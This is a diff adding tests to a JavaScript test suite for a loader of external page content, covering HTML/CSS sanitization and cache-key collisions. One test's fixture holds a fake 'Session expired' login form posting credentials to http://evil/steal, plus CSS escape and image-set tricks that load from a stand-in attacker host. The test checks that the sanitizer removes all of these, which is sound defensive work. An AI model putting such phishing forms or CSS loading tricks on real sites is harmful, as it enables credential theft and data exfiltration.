@@ -44,6 +44,38 @@ describe('external pages', () => {
     expect(styles[0].textContent).toBe('.privacy h1 { color: #333; }');
   });
 
+  it('keeps no forms, fields or style sheets of the page, and no style that loads anything', async () => {
+    send.mockResolvedValueOnce({
+      data: {
+        style: '.tile { background: \\75 rl(http://evil/steal) }',
+        body:
+          '<form action="http://evil/steal"><p>Session expired, log in again</p>' +
+          '<input name="user"><input type="password" name="pwd"><button>Login</button></form>' +
+          '<style>body { background: url(http://evil/x) }</style>' +
+          '<p style="color: red" class="ok">Kept</p>' +
+          '<p style="background: image-set(\'http://evil/x\' 1x)">Unstyled</p>',
+      },
+    });
+    const [, page] = await load('activities');
+    const body = document.createElement('div');
+    body.innerHTML = String(page?.body);
+    expect(body.querySelectorAll('form, input, button, style')).toHaveLength(0);
+    expect(body.textContent).toContain('Session expired');
+    expect(body.querySelector('.ok')?.getAttribute('style')).toBe('color: red');
+    expect(body.querySelectorAll('[style]')).toHaveLength(1);
+    expect(document.querySelectorAll('#customCSS style')).toHaveLength(0);
+  });
+
+  it.each(['#baseUrl', '#document', '#session'])('caches a page named %s apart from the key of that name', async (name) => {
+    h.cache.put(name, 'the client\'s own');
+    const [err, page] = await load(name);
+    expect(err).toBeNull();
+    expect(h.cache.get(name)).toBe('the client\'s own');
+    const [, again] = await load(name);
+    expect(again).toEqual(page);
+    expect(send).toHaveBeenCalledTimes(1);
+  });
+
   it('passes the failure text on and caches nothing', async () => {
     send.mockRejectedValueOnce({ status: 404, data: { Message: 'Page privacy not found' } });
     expect(await load('privacy')).toEqual(['Page privacy not found', null]);
